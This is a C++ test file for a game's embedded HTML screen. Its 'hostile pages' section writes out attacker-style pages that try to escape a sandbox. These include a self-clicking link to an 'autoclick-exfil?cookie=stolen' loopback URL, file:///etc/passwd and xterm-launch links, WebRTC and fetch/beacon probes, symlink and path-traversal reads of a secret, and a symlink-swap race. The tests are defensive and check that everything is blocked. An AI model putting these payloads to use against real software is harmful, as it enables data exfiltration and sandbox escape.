// SPDX-License-Identifier: GPL-2.0-or-later
// The HTML screen on the real browser engine, in an X server of its own: real mouse clicks on a
// fixture page, the navigation guard, the request guard's log, and the page prepared in the live
// document. One engine serves every case of the program.

#include <arpa/inet.h>
#include <fcntl.h>
#include <netinet/in.h>
#include <signal.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/prctl.h>
#include <sys/wait.h>
#include <unistd.h>

#include <gtest/gtest.h>

#include <QApplication>
#include <QElapsedTimer>
#include <QKeyEvent>
#include <QTest>
#include <QWebEngineView>
#include <QWindow>
#include <algorithm>
#include <atomic>
#include <cstdio>
#include <filesystem>
#include <fstream>
#include <memory>
#include <sstream>
#include <string>
#include <thread>

#include "app/all_layers.h"
#include "platform/qt/qt_html_view.h"
#include "platform/qt/qt_window_system.h"
#include "scores/high_score_table.h"
#include "scripts/html_screen.h"
#include "scripts/script_ids.h"
#include "session/open_address.h"
#include "support/display_number.h"
#include "support/test_files.h"

namespace {
int gArgc = 1;
char gArg0[] = "jig-html-tests";
char* gArgv[] = {gArg0, nullptr};

pid_t gServer = -1;
std::unique_ptr<QApplication> gApp;
std::unique_ptr<QtWindowSystem> gWS;
std::string gWhyNot;

std::string which(const char* name) {
  for (const char* dir : {"/usr/bin/", "/bin/", "/usr/local/bin/"})
    if (::access((std::string(dir) + name).c_str(), X_OK) == 0) return std::string(dir) + name;
  return {};
}

// Xvfb on a display it picks itself (-displayfd), so parallel runs never clash.
class XServer : public testing::Environment {
 public:
  void SetUp() override {
    // The engine is linked in here, not loaded from the game's module.
    setQtHtmlViewFactory([] { return std::make_unique<QtHtmlView>(); });
    if (qEnvironmentVariable("JIG_HTML_TEST_PLATFORM") == QLatin1String("offscreen")) {
      qputenv("QT_QPA_PLATFORM", "offscreen");
      prepareQtWebEngine();
      gApp = std::make_unique<QApplication>(gArgc, gArgv);
      gWS = std::make_unique<QtWindowSystem>();
      return;
    }
    const std::string xvfb = which("Xvfb");
    if (xvfb.empty()) {
      gWhyNot = "Xvfb is not installed (scripts/deps.sh)";
      return;
    }
    int fds[2];
    if (::pipe(fds) != 0) return;
    gServer = ::fork();
    if (gServer == 0) {
      ::setpgid(0, 0);
      ::prctl(PR_SET_PDEATHSIG, SIGKILL);  // no server left behind by a test that aborts
      const int null = ::open("/dev/null", O_RDWR);
      ::dup2(null, 0), ::dup2(null, 1), ::dup2(null, 2);
      const std::string fd = std::to_string(fds[1]);
      ::execl(xvfb.c_str(), xvfb.c_str(), "-displayfd", fd.c_str(), "-screen", "0", "1024x768x24", "-nolisten", "tcp",
              "-noreset", static_cast<char*>(nullptr));
      ::_exit(127);
    }
    ::close(fds[1]);
    const int display = readDisplayNumber(fds[0]);
    if (display < 0) {
      gWhyNot = "Xvfb did not start";
      return;
    }
    qputenv("DISPLAY", QByteArray(":") + QByteArray::number(display));
    qputenv("QT_QPA_PLATFORM", "xcb");
    prepareQtWebEngine();
    gApp = std::make_unique<QApplication>(gArgc, gArgv);
    gWS = std::make_unique<QtWindowSystem>();
  }
  void TearDown() override {
    gWS.reset();
    gApp.reset();
    if (gServer > 0) {
      ::kill(gServer, SIGKILL);
      ::waitpid(gServer, nullptr, 0);
    }
  }
};
const testing::Environment* const kEnv = testing::AddGlobalTestEnvironment(new XServer);

bool waitFor(const std::function<bool()>& pred, int ms = 15000) {
  QElapsedTimer t;
  t.start();
  while (!pred()) {
    if (t.elapsed() > ms) return false;
    QCoreApplication::processEvents(QEventLoop::AllEvents, 10);
  }
  return true;
}

std::string fixture(const std::string& name) { return sourceDir() + "/tests/fixtures/html/" + name; }

class HtmlEngine : public testing::Test {
 protected:
  void SetUp() override {
    if (!gWS) GTEST_SKIP() << gWhyNot;
    m_screen = std::make_unique<HtmlScreen>(*gWS);
    m_screen->setCustomExecuteEvent([this](EventSender*, ScriptCall& s) {
      m_ids.push_back(s.id());
      m_texts.push_back(s.arguments().count() == 1 && s.arguments().at(0).kind == argument_kind::kText
                          ? std::string(s.arguments().at(0).data.begin(), s.arguments().at(0).data.end())
                          : std::string());
    });
    m_screen->onComplete = [this](EventSender*) { ++m_completed; };
  }
  void TearDown() override {
    if (m_screen) {
      m_screen->hide();
      m_screen.reset();
    }
  }
  QtHtmlView& view() { return *static_cast<QtHtmlView*>(m_screen->webBrowser1()); }
  // Shows the page and waits until it is prepared and its hooks are in the live page.
  void open(const std::string& path) {
    const int before = m_completed;
    m_screen->navigate(path);
    m_screen->show();
    ASSERT_TRUE(waitFor([&] { return m_completed > before; })) << "the page never completed";
    ASSERT_TRUE(QTest::qWaitForWindowExposed(view().widget()->window()));
    waitFor([] { return false; }, 50);
    view().evaluate(QStringLiteral("1"));  // runs after the queued edits
  }
  int32_t elementById(const char* id) {
    return view().evaluate(QStringLiteral("window.__jig.els.indexOf(document.getElementById('%1'))").arg(id)).toInt();
  }
  QString live(const QString& script) { return view().evaluate(script).toString(); }
  // A real press and release of the left button at the element's centre.
  void clickElement(const char* id) {
    const int32_t e = elementById(id);
    ASSERT_GE(e, 0) << id;
    const auto centres = view().elementCentres({e});
    ASSERT_EQ(centres.size(), 1u);
    QWidget* target = view().widget()->focusProxy() ? view().widget()->focusProxy() : view().widget();
    QTest::mouseClick(target, Qt::LeftButton, Qt::NoModifier, QPoint(centres[0].first, centres[0].second));
  }
  // Waits for the posted command of the click; false when none came.
  bool waitForScript(size_t count) {
    return waitFor([&] { return m_ids.size() >= count; }, 5000);
  }

  std::unique_ptr<HtmlScreen> m_screen;
  int m_completed = 0;
  std::vector<int32_t> m_ids;
  std::vector<std::string> m_texts;
};

TEST_F(HtmlEngine, RealClicksOnLinksPicturesAndButtonsBecomeScripts) {
  open(fixture("menu.html"));
  EXPECT_EQ(m_screen->caption(), "Fixture menu") << "the caption is the page's title";
  const std::string url = view().locationUrl();
  struct Case {
    const char* id;
    int32_t script;
    const char* text;
  };
  const Case cases[] = {
      {"play", script_id::kPlayPicture, ""},
      {"img", script_id::kNewGame, ""},  // a picture inside a link is that link
      {"about", script_id::kAbout, ""},
      {"web", script_id::kOpenHidden, "http://example.invalid/"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.id);
    const size_t before = m_ids.size();
    clickElement(c.id);
    ASSERT_TRUE(waitForScript(before + 1)) << "no script came from the click";
    EXPECT_EQ(m_ids.back(), c.script);
    EXPECT_EQ(m_texts.back(), c.text);
  }
  waitFor([] { return false; }, 200);
  EXPECT_EQ(view().locationUrl(), url) << "no link was followed";
  EXPECT_EQ(live(QStringLiteral("document.title")), QStringLiteral("Fixture menu"));
  EXPECT_EQ(m_ids.size(), 4u) << "every click ran exactly once";
}

TEST_F(HtmlEngine, NothingLeavesThePageOrItsFolder) {
  open(fixture("menu.html"));
  const std::string url = view().locationUrl();
  // A form's submit button, Enter in its field, and a script of the page that moves on.
  clickElement("go");
  clickElement("q");
  QWidget* target = view().widget()->focusProxy() ? view().widget()->focusProxy() : view().widget();
  QTest::keyClick(target, Qt::Key_Return);
  view().evaluate(QStringLiteral("document.getElementById('f').requestSubmit()"));
  QTest::qWait(100);
  // Page scripts run in the page's world: call its function through a link-free route.
  view().evaluate(QStringLiteral("window.location.href = 'http://example.invalid/away'"));
  waitFor([] { return false; }, 500);
  EXPECT_EQ(view().locationUrl(), url);
  EXPECT_EQ(live(QStringLiteral("document.title")), QStringLiteral("Fixture menu"));
  EXPECT_TRUE(m_ids.empty()) << "a push button outside an entry form runs nothing";
  // The remote picture and the file outside the page's folder were refused; the picture beside
  // the page was not.
  const std::vector<std::string> blocked = view().blockedRequests();
  auto has = [&](const std::string& part) {
    for (const std::string& b : blocked)
      if (b.find(part) != std::string::npos) return true;
    return false;
  };
  // A local page may not ask the network at all; should the engine ever try, the guard refuses.
  EXPECT_EQ(live(QStringLiteral("String(document.getElementById('remote').naturalWidth)")), QStringLiteral("0"));
  for (const std::string& b : blocked)
    EXPECT_TRUE(b.rfind("http://example.invalid/", 0) == 0 || b.find("app.ico") != std::string::npos) << b;
  EXPECT_TRUE(has("app.ico"));
  EXPECT_EQ(live(QStringLiteral("String(document.getElementById('outside').naturalWidth)")), QStringLiteral("0"));
  EXPECT_FALSE(has("dot.png"));
  for (const std::string& b : blocked) EXPECT_EQ(b.find("submit"), std::string::npos) << "a form request was made: " << b;
  EXPECT_EQ(live(QStringLiteral("String(document.getElementById('img').naturalWidth)")), QStringLiteral("40"));
}

// A page loads files of its own folder only: not of a sibling folder whose name begins with
// the same letters.
TEST_F(HtmlEngine, ASiblingFolderWithTheSameStartIsNotThePagesOwn) {
  TempDir dir;
  const Bytes png = readFileBytes(fixture("dot.png"));
  std::filesystem::create_directories(dir.file("html"));
  std::filesystem::create_directories(dir.file("html2"));
  writeFileBytes(dir.file("html/own.png"), png);
  writeFileBytes(dir.file("html2/other.png"), png);
  const std::string page = "<!DOCTYPE html><html><head><title>Siblings</title></head><body>"
                           "<img id='own' src='own.png'><img id='sibling' src='../html2/other.png'></body></html>";
  writeFileBytes(dir.file("html/page.html"), Bytes(page.begin(), page.end()));
  open(dir.file("html/page.html"));
  EXPECT_EQ(live(QStringLiteral("String(document.getElementById('own').naturalWidth)")), QStringLiteral("40"));
  EXPECT_EQ(live(QStringLiteral("String(document.getElementById('sibling').naturalWidth)")), QStringLiteral("0"));
  const std::vector<std::string> blocked = view().blockedRequests();
  EXPECT_TRUE(std::any_of(blocked.begin(), blocked.end(),
                          [](const std::string& b) { return b.find("html2/other.png") != std::string::npos; }));
}

// The page never moves by itself: reloading, a refresh and a step back in history are refused
// and recorded, and the page stays as it was.
TEST_F(HtmlEngine, APageThatReloadsRefreshesOrStepsBackIsRefused) {
  TempDir dir;
  const std::string first = "<!DOCTYPE html><html><head><title>First</title></head><body>one</body></html>";
  const std::string second = "<!DOCTYPE html><html><head><title>Second</title></head><body>two</body></html>";
  const std::string refresh = "<!DOCTYPE html><html><head><title>Refresh</title>"
                              "<meta http-equiv='refresh' content='0'></head><body>three</body></html>";
  writeFileBytes(dir.file("first.html"), Bytes(first.begin(), first.end()));
  writeFileBytes(dir.file("second.html"), Bytes(second.begin(), second.end()));
  writeFileBytes(dir.file("refresh.html"), Bytes(refresh.begin(), refresh.end()));
  struct Case {
    const char* name;
    const char* page;
    const char* script;  // run in the page once it is shown; empty: the page moves by itself
  } const cases[] = {
      {"reload", "second.html", "location.reload()"},
      {"step back", "second.html", "history.back()"},
      {"refresh", "refresh.html", ""},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    open(dir.file("first.html"));
    const size_t refused = view().refusedNavigations().size();
    open(dir.file(c.page));
    const std::string url = view().locationUrl();
    const int completed = m_completed;
    if (*c.script) view().evaluate(QString::fromLatin1(c.script));
    EXPECT_TRUE(waitFor([&] { return view().refusedNavigations().size() > refused; }, 3000)) << "nothing refused";
    waitFor([] { return false; }, 200);
    EXPECT_EQ(view().locationUrl(), url);
    EXPECT_EQ(m_completed, completed) << "no page loaded again";
    if (view().refusedNavigations().size() > refused) {
      EXPECT_EQ(view().refusedNavigations()[refused].find("first.html") != std::string::npos,
                std::string(c.name) == "step back")
          << view().refusedNavigations()[refused];
    }
  }
}

// A page asked for while the one before is still loading: the engine reports the earlier page's
// finish (held here in its own load handler) and none of the later one's, yet only the later
// page is prepared: filled, hooked and shown.
TEST_F(HtmlEngine, OnlyThePageAskedForLastIsPrepared) {
  TempDir dir;
  const std::string slow = "<!DOCTYPE html><html><head><title>Slow</title></head><body>"
                           "<a id='link' href='ACT_ABOUT_DLG'>slow</a><span id='score'>HIGHSCORE_NAME_0</span><script>"
                           "addEventListener('load', function () { document.title = 'Slow, busy';"
                           " const t = Date.now(); while (Date.now() - t < 600) {} });</script></body></html>";
  const std::string next = "<!DOCTYPE html><html><head><title>Next</title></head><body>"
                           "<a id='link' href='ACT_NEW_GAME'>next</a><span id='score'>HIGHSCORE_NAME_0</span></body></html>";
  writeFileBytes(dir.file("slow.html"), Bytes(slow.begin(), slow.end()));
  writeFileBytes(dir.file("next.html"), Bytes(next.begin(), next.end()));
  HighScoreTable table;
  table.addScore({"Ann", 5, 0});
  m_screen->setHighScore(&table);
  std::vector<std::string> prepared;
  m_screen->onComplete = [&](EventSender*) { prepared.push_back(m_screen->caption()); };
  struct Case {
    const char* name;
    bool whileBusy;  // asked for once the first page runs its load handler; else at once
    const char* page;
    const char* caption;
    int32_t script;  // of a click on the page's link; kNone: the page has none
  } const cases[] = {
      {"another page, at once", false, "next.html", "Next", script_id::kNewGame},
      {"another page", true, "next.html", "Next", script_id::kNewGame},
      {"the same page again", true, "slow.html", "Slow, busy", script_id::kAbout},
      {"a missing page", true, "missing.html", "Error Loading", script_id::kNone},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    prepared.clear();
    m_ids.clear();
    m_screen->navigate(dir.file("slow.html"));
    m_screen->show();
    if (c.whileBusy) {
      ASSERT_TRUE(waitFor([&] { return view().widget()->title() == QStringLiteral("Slow, busy"); }, 5000));
    }
    m_screen->navigate(dir.file(c.page));
    ASSERT_TRUE(waitFor([&] { return !prepared.empty(); }, 5000)) << "the page asked for last was never prepared";
    waitFor([] { return false; }, 300);
    EXPECT_EQ(prepared, std::vector<std::string>{c.caption});
    EXPECT_EQ(view().locationUrl().find("slow.html") != std::string::npos, std::string(c.page) == "slow.html");
    EXPECT_EQ(live(QStringLiteral("getComputedStyle(document.documentElement).visibility")).toStdString(), "visible");
    if (c.script == script_id::kNone) continue;
    EXPECT_EQ(live(QStringLiteral("document.getElementById('score').textContent")).toStdString(), "Ann");
    ASSERT_TRUE(QTest::qWaitForWindowExposed(view().widget()->window()));
    clickElement("link");
    ASSERT_TRUE(waitForScript(1)) << "the link was not hooked";
    waitFor([] { return false; }, 200);
    EXPECT_EQ(m_ids, std::vector<int32_t>{c.script}) << "one click, one command";
  }
}

TEST_F(HtmlEngine, PlaceholdersAreReplacedInTheLiveDocument) {
  HighScoreTable table;
  table.addScore({"Ann", 3725, 1});
  m_screen->setHighScore(&table);
  m_screen->setLevel(1);
  open(fixture("menu.html"));
  EXPECT_EQ(live(QStringLiteral("document.getElementById('scores').textContent")),
            QStringLiteral("Ann 01:02:05  |"));
}

TEST_F(HtmlEngine, AMissingFileShowsTheErrorPage) {
  const std::string missing = fixture("no-such-page.html");
  open(missing);
  EXPECT_EQ(m_screen->caption(), "Error Loading");
  EXPECT_EQ(live(QStringLiteral("document.body.textContent")),
            QString::fromStdString("URL:" + missing + " cannot be found."));
}

TEST_F(HtmlEngine, TheNameTypedIntoTheEntryPageIsReadBackAfterItsButton) {
  open(fixture("entry.html"));
  clickElement("name");
  QWidget* target = view().widget()->focusProxy() ? view().widget()->focusProxy() : view().widget();
  for (const QChar ch : QStringLiteral("Zoë")) {
    QKeyEvent press(QEvent::KeyPress, Qt::Key_unknown, Qt::NoModifier, QString(ch));
    QKeyEvent release(QEvent::KeyRelease, Qt::Key_unknown, Qt::NoModifier, QString(ch));
    QApplication::sendEvent(target, &press);
    QApplication::sendEvent(target, &release);
  }
  clickElement("ok");
  ASSERT_TRUE(waitForScript(1));
  EXPECT_EQ(m_ids.back(), script_id::kOpenDocument);
  EXPECT_EQ(entryNameOf(*m_screen->webBrowser1()), "Zoë");
}
// ---- hostile pages ----

std::string readAll(const std::string& name) {
  std::ifstream in(name, std::ios::binary);
  std::stringstream ss;
  ss << in.rdbuf();
  return ss.str();
}

void writeText(const std::string& name, const std::string& text) { std::ofstream(name, std::ios::binary) << text; }

// The process's peak resident size in bytes.
uint64_t peakResidentBytes() {
  std::ifstream in("/proc/self/status");
  for (std::string line; std::getline(in, line);)
    if (line.rfind("VmHWM:", 0) == 0) return std::stoull(line.substr(6)) * 1024;
  return 0;
}

// A loopback TCP listener and UDP socket that should hear nothing.
class LoopbackEars {
 public:
  LoopbackEars() {
    sockaddr_in a{};
    a.sin_family = AF_INET;
    a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    socklen_t len = sizeof a;
    m_tcp = ::socket(AF_INET, SOCK_STREAM | SOCK_NONBLOCK | SOCK_CLOEXEC, 0);
    ::bind(m_tcp, reinterpret_cast<sockaddr*>(&a), sizeof a);
    ::listen(m_tcp, 16);
    ::getsockname(m_tcp, reinterpret_cast<sockaddr*>(&a), &len);
    m_tcpPort = ntohs(a.sin_port);
    a.sin_port = 0;
    m_udp = ::socket(AF_INET, SOCK_DGRAM | SOCK_NONBLOCK | SOCK_CLOEXEC, 0);
    ::bind(m_udp, reinterpret_cast<sockaddr*>(&a), sizeof a);
    len = sizeof a;
    ::getsockname(m_udp, reinterpret_cast<sockaddr*>(&a), &len);
    m_udpPort = ntohs(a.sin_port);
  }
  ~LoopbackEars() {
    ::close(m_tcp);
    ::close(m_udp);
  }
  LoopbackEars(const LoopbackEars&) = delete;
  LoopbackEars& operator=(const LoopbackEars&) = delete;
  int tcpPort() const { return m_tcpPort; }
  int udpPort() const { return m_udpPort; }
  // What reached either since the last call.
  std::string heard() {
    std::string out;
    for (int c; (c = ::accept(m_tcp, nullptr, nullptr)) >= 0;) {
      out += "[tcp connection]";
      ::close(c);
    }
    char buf[2048];
    for (ssize_t n; (n = ::recv(m_udp, buf, sizeof buf, 0)) >= 0;) out += "[udp " + std::to_string(n) + " bytes]";
    return out;
  }

 private:
  int m_tcp = -1, m_udp = -1;
  int m_tcpPort = 0, m_udpPort = 0;
};

// Pages that try to reach the network, the player's files, the desktop or the player himself.
// Commands go the way the game sends them: through the address check to the desktop, where a
// stand-in "xdg-open" first on PATH writes down what it was asked to open.
class HostilePages : public HtmlEngine {
 protected:
  void SetUp() override {
    HtmlEngine::SetUp();
    if (!gWS) return;
    m_record = m_bin.file("opened.txt");
    writeText(m_bin.file("xdg-open"), "#!/bin/sh\necho \"$@\" >> '" + m_record + "'\n");
    ::chmod(m_bin.file("xdg-open").c_str(), 0755);
    m_path = qgetenv("PATH");
    qputenv("PATH", QByteArray::fromStdString(m_bin.path()) + ":" + m_path);
    writeText(m_secret.file("secret.js"), "document.title = 'TOPSECRET-42';");
    writeText(m_secret.file("secret.txt"), "TOPSECRET-42");
    writeText(m_pages.file("plain.js"), "document.title = 'plain';");
    ::symlink(m_secret.file("secret.js").c_str(), m_pages.file("data.js").c_str());
    ::symlink(m_secret.file("secret.txt").c_str(), m_pages.file("data.txt").c_str());
    ::symlink(m_secret.path().c_str(), m_pages.file("linkdir").c_str());
    m_screen->setCustomExecuteEvent([this](EventSender*, ScriptCall& s) {
      m_ids.push_back(s.id());
      if ((s.id() != script_id::kOpenHidden && s.id() != script_id::kOpenDocument) || s.arguments().count() != 1) return;
      const ScriptArgument& a = s.arguments().at(0);
      std::string why;
      const std::string target = openableTarget(std::string(a.data.begin(), a.data.end()), {m_pages.path()}, why);
      if (!target.empty()) gWS->shellOpen(target, false);
    });
  }
  void TearDown() override {
    if (gWS) qputenv("PATH", m_path);
    HtmlEngine::TearDown();
  }
  std::string page(const std::string& name, const std::string& body) {
    std::string html = body;
    for (const auto& [key, value] : {std::pair<std::string, int>{"TCP", m_ears.tcpPort()}, {"UDP", m_ears.udpPort()}})
      for (size_t at; (at = html.find("$" + key)) != std::string::npos;) html.replace(at, key.size() + 1, std::to_string(value));
    writeText(m_pages.file(name), html);
    return m_pages.file(name);
  }
  // Nothing reached the listener, the desktop or the page.
  void expectNothingEscaped(const char* what) {
    SCOPED_TRACE(what);
    waitFor([] { return false; }, 200);
    EXPECT_EQ(m_ears.heard(), "");
    EXPECT_EQ(readAll(m_record), "");
    EXPECT_EQ(live(QStringLiteral("document.documentElement ? document.documentElement.outerHTML.indexOf('TOPSECRET') : -1")),
              QStringLiteral("-1"))
        << "the secret reached the page";
    EXPECT_EQ(live(QStringLiteral("document.title")).indexOf(QStringLiteral("TOPSECRET")), -1);
  }

  TempDir m_pages, m_secret, m_bin;
  std::string m_record;
  QByteArray m_path;
  LoopbackEars m_ears;
};

TEST_F(HostilePages, NothingEscapes) {
  struct Case {
    const char* name;
    const char* html;
  };
  const Case cases[] = {
      {"the page clicks its own links",
       R"H(<a id="x" href="http://127.0.0.1:$TCP/autoclick-exfil?cookie=stolen">x</a>
<a href="javascript:alert(1)">j</a><a href="file:///etc/passwd">f</a>
<a href="ACT_EXECUTE_APP" target="file:///usr/bin/xterm">e</a><button type="button">b</button>
<a href="ACT_NEW_GAME">n</a>
<script>let n = 0; const t = setInterval(function () {
  for (const e of document.querySelectorAll('a,button')) { e.click();
    e.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true, view: window })); }
  if (++n > 10) clearInterval(t); }, 100);</script>)H"},
      {"peer connections to the page's own addresses",
       R"H(<iframe id="fr"></iframe><script>
function rtc(P) { try { const pc = new P({ iceServers: [{ urls: 'stun:127.0.0.1:$UDP' },
  { urls: 'turn:127.0.0.1:$TCP?transport=tcp', username: 'u', credential: 'c' },
  { urls: 'turn:127.0.0.1:$UDP?transport=udp', username: 'u', credential: 'c' }] });
  pc.createDataChannel('d'); pc.createOffer().then(function (o) { return pc.setLocalDescription(o); }); } catch (e) {} }
rtc(window.RTCPeerConnection); rtc(window.webkitRTCPeerConnection);
try { rtc(window[0].RTCPeerConnection); } catch (e) {}
const f = document.createElement('iframe'); document.body.appendChild(f);
try { rtc(window[1].RTCPeerConnection); } catch (e) {}
try { rtc(f.contentWindow.RTCPeerConnection); } catch (e) {}
try { rtc(Object.getPrototypeOf(f.contentWindow).constructor.prototype.RTCPeerConnection); } catch (e) {}
</script>)H"},
      {"requests out of the page",
       R"H(<img src="http://127.0.0.1:$TCP/img"><link rel="stylesheet" href="http://127.0.0.1:$TCP/css">
<link rel="dns-prefetch" href="http://127.0.0.1:$TCP/"><link rel="prefetch" href="http://127.0.0.1:$TCP/pre">
<script src="http://127.0.0.1:$TCP/js"></script><iframe src="http://127.0.0.1:$TCP/frame"></iframe>
<form id="f" action="http://127.0.0.1:$TCP/form" method="post"><input name="a" value="b"></form>
<script>
try { fetch('http://127.0.0.1:$TCP/fetch'); } catch (e) {}
try { const x = new XMLHttpRequest(); x.open('GET', 'http://127.0.0.1:$TCP/xhr'); x.send(); } catch (e) {}
try { new WebSocket('ws://127.0.0.1:$TCP/ws'); } catch (e) {}
try { new EventSource('http://127.0.0.1:$TCP/es'); } catch (e) {}
try { navigator.sendBeacon('http://127.0.0.1:$TCP/beacon', 'x'); } catch (e) {}
try { new Worker('data:text/javascript,fetch("http://127.0.0.1:$TCP/worker")'); } catch (e) {}
try { navigator.serviceWorker.register('sw.js'); } catch (e) {}
try { window.open('http://127.0.0.1:$TCP/open'); } catch (e) {}
try { navigator.mediaDevices.getUserMedia({ audio: true }); } catch (e) {}
try { navigator.geolocation.getCurrentPosition(function () {}); } catch (e) {}
try { navigator.clipboard.readText(); } catch (e) {}
try { Notification.requestPermission(); } catch (e) {}
try { window.print(); } catch (e) {}
try { import('http://127.0.0.1:$TCP/module.js'); } catch (e) {}
try { document.getElementById('f').submit(); } catch (e) {}
setTimeout(function () { location.href = 'http://127.0.0.1:$TCP/away'; }, 100);
</script>)H"},
      {"files through links",
       R"H(<script src="data.js"></script><script src="linkdir/secret.js"></script>
<script src="sub/../data.js"></script><script src="%2e%2e/secret.js"></script>
<script src="file://SECRETDIR/secret.js"></script><iframe src="data.txt"></iframe>
<img src="data.txt"><object data="data.txt"></object>)H"},
  };
  for (const Case& c : cases) {
    std::string html = c.html;
    for (size_t at; (at = html.find("SECRETDIR")) != std::string::npos;) html.replace(at, 9, m_secret.path());
    open(page("hostile.html", "<html><head><title>hostile</title></head><body>" + html + "</body></html>"));
    waitFor([] { return false; }, 1500);
    expectNothingEscaped(c.name);
    EXPECT_TRUE(m_ids.empty()) << c.name << ": the page ran a command by itself";
    m_ids.clear();
  }
}

TEST_F(HostilePages, ThePlayersOwnClickOnAWebLinkStillOpensIt) {
  open(page("links.html", R"H(<html><body><a id="web" href="http://127.0.0.1:9/visit">web</a>
<a id="own" href="notes.txt">own</a><a id="exe" href="ACT_EXECUTE_APP" target="file:///usr/bin/xterm">exe</a></body></html>)H"));
  writeText(m_pages.file("notes.txt"), "notes");
  for (const char* id : {"web", "own", "exe"}) {
    const size_t before = m_ids.size();
    clickElement(id);
    ASSERT_TRUE(waitForScript(before + 1)) << id;
  }
  waitFor([&] { return readAll(m_record).find("notes.txt") != std::string::npos; }, 3000);
  const std::string opened = readAll(m_record);
  if (opened.empty()) GTEST_SKIP() << "this platform opens no addresses";
  EXPECT_NE(opened.find("http://127.0.0.1:9/visit"), std::string::npos) << opened;
  EXPECT_NE(opened.find("notes.txt"), std::string::npos) << opened;
  EXPECT_EQ(opened.find("xterm"), std::string::npos) << opened;
}

TEST_F(HostilePages, ALinkSwappedWhilePagesLoadNeverLeaksTheSecret) {
  // Another user who owns the page's folder flips data.js between a file of the folder and a
  // link to the secret, as fast as he can, while the page loads it again and again.
  const std::string target = m_pages.file("data.js");
  std::atomic<bool> stop{false};
  std::thread flipper([&] {
    const std::string asFile = m_pages.file(".f"), asLink = m_pages.file(".l");
    while (!stop) {
      writeText(asFile, "document.title = 'plain';");
      ::rename(asFile.c_str(), target.c_str());
      ::symlink(m_secret.file("secret.js").c_str(), asLink.c_str());
      ::rename(asLink.c_str(), target.c_str());
    }
  });
  const std::string name = page("race.html", R"H(<html><head><title>race</title></head><body><script>
let n = 0; (function again() { const s = document.createElement('script'); s.src = 'data.js?' + (n++);
  document.body.appendChild(s); if (n < 300) setTimeout(again, 1); })();</script></body></html>)H");
  for (int round = 0; round < 5; ++round) {
    open(name);
    waitFor([] { return false; }, 600);
    expectNothingEscaped("race");
  }
  stop = true;
  flipper.join();
}

TEST_F(HostilePages, DialogsAreNotShown) {
  open(page("dialogs.html", R"H(<html><head><title>d</title></head><body><script>
for (let i = 0; i < 30; ++i) { alert(i); confirm('again?'); prompt('name?'); }
document.title = 'after';</script></body></html>)H"));
  EXPECT_EQ(live(QStringLiteral("document.title")), QStringLiteral("after"));
  for (QWidget* w : QApplication::topLevelWidgets())
    EXPECT_FALSE(w->isVisible() && w != view().widget()->window()) << "a window was shown: " << w->metaObject()->className();
}

TEST_F(HostilePages, APageThatLoopsLosesItsScreenAndTheNextPageShows) {
  const std::string loop = page("loop.html", "<html><body><a href='ACT_NEW_GAME'>x</a><script>setTimeout(function () { while (true) {} }, 200);</script></body></html>");
  for (const bool escape : {true, false}) {
    SCOPED_TRACE(escape ? "Escape" : "the page is stopped");
    open(loop);
    waitFor([] { return false; }, 400);  // the loop has begun
    if (escape) {
      QWidget* target = view().widget()->focusProxy() ? view().widget()->focusProxy() : view().widget();
      QTest::keyClick(target, Qt::Key_Escape);
      EXPECT_TRUE(waitFor([&] { return !m_screen->visible(); }, 500)) << "Escape did not close the screen";
    } else {
      EXPECT_TRUE(waitFor([&] { return !m_screen->visible(); }, 5000)) << "the page held its screen";
    }
    // Stopped either way, and the same screen shows the next page.
    waitFor([] { return false; }, 2500);
    open(fixture("menu.html"));
    EXPECT_EQ(m_screen->caption(), "Fixture menu");
  }
}

TEST_F(HostilePages, WhatIsCopiedOutOfAPageIsBounded) {
  const uint64_t before = peakResidentBytes();
  // 60 000 links of 1 KB each, made by the page's script.
  const int before0 = m_completed;
  m_screen->navigate(page("big.html", R"H(<html><head><title>big</title></head><body><script>
const h = 'ACT_NONE?' + 'x'.repeat(1000); const f = document.createDocumentFragment();
for (let i = 0; i < 60000; ++i) { const a = document.createElement('a'); a.href = h; a.textContent = 'x'; f.appendChild(a); }
document.body.appendChild(f);</script></body></html>)H"));
  ASSERT_TRUE(waitFor([&] { return m_completed > before0; }, 60000)) << "the page never completed";
  const uint64_t grown = peakResidentBytes() - before;
  EXPECT_LT(grown, uint64_t(250) << 20) << "the game grew by " << (grown >> 20) << " MB";
  EXPECT_LE(m_screen->webBrowser1()->elementCount(), QtHtmlView::kMaxCopiedElements);
  EXPECT_GT(m_screen->webBrowser1()->elementCount(), 100) << "the page's beginning is still there";
}

TEST_F(HostilePages, EachRefusedAddressIsSaidOnceAndAtMostTwentyPerPage) {
  std::string html = "<html><body>";
  for (int i = 0; i < 3; ++i) html += "<img src='http://127.0.0.1:$TCP/same'>";
  for (int i = 0; i < 40; ++i) html += "<img src='http://127.0.0.1:$TCP/n" + std::to_string(i) + "'>";
  const std::string name = page("many.html", html + "</body></html>");
  const std::string log = m_bin.file("stderr.txt");
  std::fflush(stderr);
  const int saved = ::dup(2);
  const int out = ::open(log.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0600);
  ::dup2(out, 2);
  open(name);
  waitFor([] { return false; }, 500);
  std::fflush(stderr);
  ::dup2(saved, 2);
  ::close(saved);
  ::close(out);
  std::istringstream lines(readAll(log));
  int refused = 0, same = 0;
  for (std::string line; std::getline(lines, line);)
    if (line.rfind("jigsaw: page request refused: ", 0) == 0) {
      ++refused;
      if (line.find("/same") != std::string::npos) ++same;
    }
  EXPECT_EQ(refused, 20);
  EXPECT_EQ(same, 1);
}
}  // namespace
